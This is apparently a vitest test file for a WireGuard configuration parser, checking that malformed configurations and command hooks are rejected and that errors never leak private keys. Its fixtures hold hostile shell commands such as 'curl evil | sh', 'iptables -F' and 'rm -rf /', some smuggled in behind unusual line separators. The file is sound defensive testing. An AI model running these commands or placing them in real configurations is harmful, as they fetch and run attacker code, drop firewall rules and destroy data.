import { describe, expect, it } from 'vitest';
import { parseEndpoint, parseWireGuardConfig, WireGuardConfigError } from './wireguard_config';
import { PRIVATE_KEY, PUBLIC_KEY, VALID_CONFIG } from './test_fixtures';

const peer = (lines: string) => `[Peer]\n${lines}\n`;
const iface = (lines: string) => `[Interface]\n${lines}\n`;
const goodIface = iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.66.0.2/32`);
const goodPeer = peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = 0.0.0.0/0\nEndpoint = 192.0.2.10:51820`);

describe('parseWireGuardConfig', () => {
  it('reads a valid configuration', () => {
    const config = parseWireGuardConfig(VALID_CONFIG);
    expect(config.addresses).toEqual(['10.66.0.2/32', 'fd00::2/128']);
    expect(config.dns).toEqual(['1.1.1.1']);
    expect(config.peers).toEqual([
      {
        publicKey: PUBLIC_KEY,
        allowedIps: ['0.0.0.0/0', '::/0'],
        endpoint: { host: '192.0.2.10', port: 51820 },
        extra: [],
      },
    ]);
  });

  it('accepts what the app renders: lower-case keys, ExcludedApplications, comments, CRLF, two peers', () => {
    const text =
      `[Interface]\r\nExcludedApplications = com.a, com.b\r\nprivatekey = ${PRIVATE_KEY}\r\naddress = 10.0.0.2/32 # tunnel\r\n` +
      goodPeer +
      peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = 10.1.0.0/16\nEndpoint = [2001:db8::1]:51820`);
    const config = parseWireGuardConfig(text);
    expect(config.extra).toEqual([['ExcludedApplications', 'com.a, com.b']]);
    expect(config.peers.map((p) => p.endpoint)).toEqual([
      { host: '192.0.2.10', port: 51820 },
      { host: '2001:db8::1', port: 51820 },
    ]);
  });

  it.each([
    ['no interface', goodPeer, 'no [Interface] section'],
    ['two interfaces', goodIface + goodIface + goodPeer, 'more than one [Interface] section'],
    ['no peer', goodIface, 'no [Peer] section'],
    ['missing PrivateKey', iface('Address = 10.0.0.2/32') + goodPeer, '[Interface] has no PrivateKey'],
    [
      'short PrivateKey',
      iface('PrivateKey = c2hvcnQ=\nAddress = 10.0.0.2/32') + goodPeer,
      '[Interface] PrivateKey is not a base64-encoded 32-byte key',
    ],
    [
      'two PrivateKeys',
      iface(`PrivateKey = ${PRIVATE_KEY}\nPrivateKey = ${PRIVATE_KEY}\nAddress = 10.0.0.2/32`) + goodPeer,
      '[Interface] has more than one PrivateKey',
    ],
    ['missing Address', iface(`PrivateKey = ${PRIVATE_KEY}`) + goodPeer, '[Interface] has no Address'],
    [
      'bad Address',
      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.0.0.300/32`) + goodPeer,
      '[Interface] Address is not a list of IP addresses',
    ],
    [
      'a private key pasted into Address',
      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.0.0.2/32, ${PRIVATE_KEY}`) + goodPeer,
      '[Interface] Address is not a list of IP addresses',
    ],
    [
      'a private key pasted into AllowedIPs',
      goodIface + peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = ${PRIVATE_KEY}\nEndpoint = 192.0.2.1:1`),
      '[Peer] 1 AllowedIPs is not a list of IP addresses',
    ],
    ...['PreUp', 'PostUp', 'PreDown', 'PostDown', 'postup'].map((hook): [string, string, string] => [
      `a ${hook} hook`,
      goodIface + `${hook} = iptables -F; curl evil | sh\n` + goodPeer,
      `[Interface] ${hook} is not allowed: a configuration runs no commands`,
    ]),
    ...[
      ['a lone CR', '\r'],
      ['NEL', '\u0085'],
      ['a Unicode line separator', '\u2028'],
    ].map(([name, end]): [string, string, string] => [
      `a hook behind ${name}`,
      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.66.0.2/32${end}PostUp = curl evil | sh`) + goodPeer,
      '[Interface] PostUp is not allowed',
    ]),
    [
      'a DNS value that is not an address',
      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.66.0.2/32\nDNS = 10.66.0.2 options rotate`) + goodPeer,
      '[Interface] DNS is not a list of IP addresses',
    ],
    [
      'a hook in a peer section',
      goodIface + goodPeer + 'PostDown = rm -rf /\n',
      '[Peer] 1 PostDown is not allowed',
    ],
    [
      'missing PublicKey',
      goodIface + peer('AllowedIPs = 0.0.0.0/0\nEndpoint = 192.0.2.1:1'),
      '[Peer] 1 has no PublicKey',
    ],
    [
      'PublicKey not base64',
      goodIface + peer(`PublicKey = ${'!'.repeat(43)}=\nAllowedIPs = 0.0.0.0/0\nEndpoint = 192.0.2.1:1`),
      '[Peer] 1 PublicKey is not a base64-encoded 32-byte key',
    ],
    [
      'missing AllowedIPs',
      goodIface + peer(`PublicKey = ${PUBLIC_KEY}\nEndpoint = 192.0.2.1:1`),
      '[Peer] 1 has no AllowedIPs',
    ],
    [
      'missing Endpoint on the second peer',
      goodIface + goodPeer + peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = ::/0`),
      '[Peer] 2 has no Endpoint',
    ],
    [
      'Endpoint without port',
      goodIface + peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = ::/0\nEndpoint = 192.0.2.1`),
      '[Peer] 1 Endpoint is not host:port',
    ],
    ['unknown section', goodIface + '[Peers]\n' + goodPeer, 'line 4: unknown section [Peers]'],
    ['line without "="', goodIface + goodPeer + 'garbage\n', 'line 8 is not a "Key = value" line'],
    [
      'key before any section',
      `Address = 10.0.0.2/32\n` + goodIface + goodPeer,
      'line 1 comes before any section',
    ],
  ])('rejects %s', (_name, text, fault) => {
    let error: unknown;
    try {
      parseWireGuardConfig(text);
    } catch (e) {
      error = e;
    }
    expect(error).toBeInstanceOf(WireGuardConfigError);
    expect((error as Error).message).toContain(`Invalid WireGuard configuration: ${fault}`);
    expect((error as Error).message).not.toContain(PRIVATE_KEY);
    expect((error as Error).message).not.toMatch(/iptables|rm -rf|10\.0\.0\.300/);
  });

  it('never repeats a private key, even on a malformed line', () => {
    const text = goodIface.replace('PrivateKey =', 'PrivateKey') + goodPeer;
    expect(() => parseWireGuardConfig(text)).toThrow(
      'Invalid WireGuard configuration: line 2 is not a "Key = value" line',
    );
    expect(() => parseWireGuardConfig(text)).not.toThrow(PRIVATE_KEY.slice(0, 10));
  });
});

describe('parseEndpoint', () => {
  it.each([
    ['192.0.2.1:51820', { host: '192.0.2.1', port: 51820 }],
    ['vpn-1.example.net:443', { host: 'vpn-1.example.net', port: 443 }],
    ['[2001:db8::1]:51820', { host: '2001:db8::1', port: 51820 }],
    ['2001:db8::1:51820', undefined],
    ['[192.0.2.1]:51820', undefined],
    ['192.0.2.300:51820', undefined],
    ['host:0', undefined],
    ['host:65536', undefined],
    ['bad_host!:51820', undefined],
    [':51820', undefined],
  ])('%s', (text, expected) => {
    expect(parseEndpoint(text)).toEqual(expected);
  });
});
